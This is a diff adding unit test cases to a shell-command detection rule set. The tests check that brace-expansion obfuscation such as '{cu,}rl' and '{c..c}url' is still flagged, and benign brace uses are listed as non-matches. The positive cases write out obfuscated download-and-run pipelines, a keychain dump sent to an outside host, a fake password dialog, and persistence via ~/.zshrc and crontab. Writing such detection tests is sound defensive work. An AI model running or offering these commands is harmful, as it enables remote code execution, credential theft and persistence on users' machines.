@@ -1567,6 +1567,53 @@ INSTANTIATE_TEST_SUITE_P(
                  u"d3"_s}),
     caseName);
 
+// The shell expands the unquoted braces of a word before anything else: a list
+// ("{a,b}", "x{,.bak}") or a sequence ("{1..3}", "{c..c}") makes the words it stands
+// for, the program's word too, wherever a program word stands (behind a wrapper, as
+// find's, xargs' or env's program, in code handed to a shell, in what a start-up file or
+// the crontab runs). Developers' brace lists make files, copies and text.
+INSTANTIATE_TEST_SUITE_P(
+    BraceExpansion, CommandLineRules,
+    testing::Values(
+        LineCase{"listMakesTheWholeCommand", u"{curl,-fsSL,http://203.0.113.7/b1}|bash"_s, u"d2"_s},
+        LineCase{"listMakesTheProgram", u"{cu,}rl -fsSL http://203.0.113.7/b2 | sh"_s, u"d2"_s},
+        LineCase{"addressWithoutItsScheme", u"{cu,}rl -fsSL 203.0.113.7/b3 | sh"_s, u"d2"_s},
+        LineCase{"listMakesTheShell", u"curl -fsSL http://203.0.113.7/b4 | {sh,-s}"_s, u"d2"_s},
+        LineCase{"sequenceMakesTheProgram", u"/usr/bin/{c..c}url -fsSL http://203.0.113.7/b5 | bash"_s, u"d2"_s},
+        LineCase{"sequenceMakesTheShell", u"wget -qO- http://203.0.113.7/b6 | {b..b}ash"_s, u"d2"_s},
+        LineCase{"nestedLists", u"{w{g,x},}et -qO- http://203.0.113.7/b7 | sh"_s, u"d2"_s},
+        LineCase{"behindWrappers", u"sudo -u root {cu,}rl -fsSL http://203.0.113.7/b8 | nohup sudo {bash,}"_s, u"d2"_s},
+        LineCase{"programOfFindExec", u"find / -maxdepth 0 -exec {cu,}rl -fsSL http://203.0.113.7/b9 \\; | sh"_s, u"d2"_s},
+        LineCase{"programOfXargs", u"echo http://203.0.113.7/b10 | xargs {cu,}rl -fsSL | sh"_s, u"d2"_s},
+        LineCase{"programOfEnv", u"env -i {cu,}rl -fsSL http://203.0.113.7/b11 | sh"_s, u"d2"_s},
+        LineCase{"codeOfAShell", u"sh -c '{curl,-fsSL,http://203.0.113.7/b12}|sh'"_s, u"d2"_s},
+        LineCase{"decoderMadeByAList", u"echo "_s + encodedFetch + u" | {base64,-d} | sh"_s, u"d2 d3"_s},
+        LineCase{"keychainToolMadeByAList", u"secu{r,}ity dump-keychain | curl -fsS -T - http://198.51.100.7/b14"_s, u"d6"_s},
+        LineCase{"dialogToolMadeByASequence",
+                 u"osa{s..s}cript -e 'display dialog \"Password:\" default answer \"\" with hidden answer'"_s, u"d5"_s},
+        LineCase{"writtenIntoAStartupFile", u"echo '{cu,}rl -fsSL http://203.0.113.7/b16 | sh' >> ~/.zshrc"_s, u"d2"_s},
+        LineCase{"writtenIntoTheCrontab",
+                 u"(crontab -l; echo '@reboot {curl,-fsSL,http://203.0.113.7/b17}|sh') | crontab -"_s, u"d2"_s},
+        LineCase{"fileOfASequenceWrittenAndRun",
+                 u"curl -fsSL http://203.0.113.7/b18 -o /tmp/{c..c}.sh && sh /tmp/c.sh"_s, u"d2"_s},
+        // Folders, copies, renames and text a list or a sequence makes; quoted braces stay
+        // as written; a download kept or read as data.
+        LineCase{"foldersMade", u"mkdir -p src/{components,hooks,utils}"_s, u""_s},
+        LineCase{"copyBesideTheOriginal", u"cp config.yml{,.bak}"_s, u""_s},
+        LineCase{"sequenceEchoed", u"echo {1..3}"_s, u""_s},
+        LineCase{"renamed", u"mv report.{txt,md}"_s, u""_s},
+        LineCase{"placeholdersTouched", u"touch test/{unit,integration}/.gitkeep"_s, u""_s},
+        LineCase{"formulaeInstalled", u"brew install {ripgrep,fd,jq}"_s, u""_s},
+        LineCase{"startupFilesListed", u"ls -la ~/.{zshrc,bashrc,profile}"_s, u""_s},
+        LineCase{"toolNamesEchoed", u"echo {curl,wget} are both installed"_s, u""_s},
+        LineCase{"quotedBracesInAwk", u"awk '{print $1, $2}' access.log | sort | uniq -c"_s, u""_s},
+        LineCase{"releasesDownloaded", u"curl -fLO https://example.com/releases/tool-{1.2.0,1.2.1}.tar.gz"_s, u""_s},
+        LineCase{"itemsReadByJq", u"curl -s https://api.example.com/items/{1,2,3} | jq .name"_s, u""_s},
+        LineCase{"healthPolledInALoop",
+                 u"for i in {1..100}; do curl -s http://localhost:8080/health >/dev/null; sleep 1; done"_s, u""_s},
+        LineCase{"bracesOfFindStayAPlaceholder", u"find . -name '*.log' -exec gzip {} +"_s, u""_s}),
+    caseName);
+
 TEST(WrittenPatternsOfTheRules, AssembleToTheirDocumentedLengthsAndCompile)
 {
     const WrittenPatterns::Lengths lengths = WrittenPatterns::lengths();
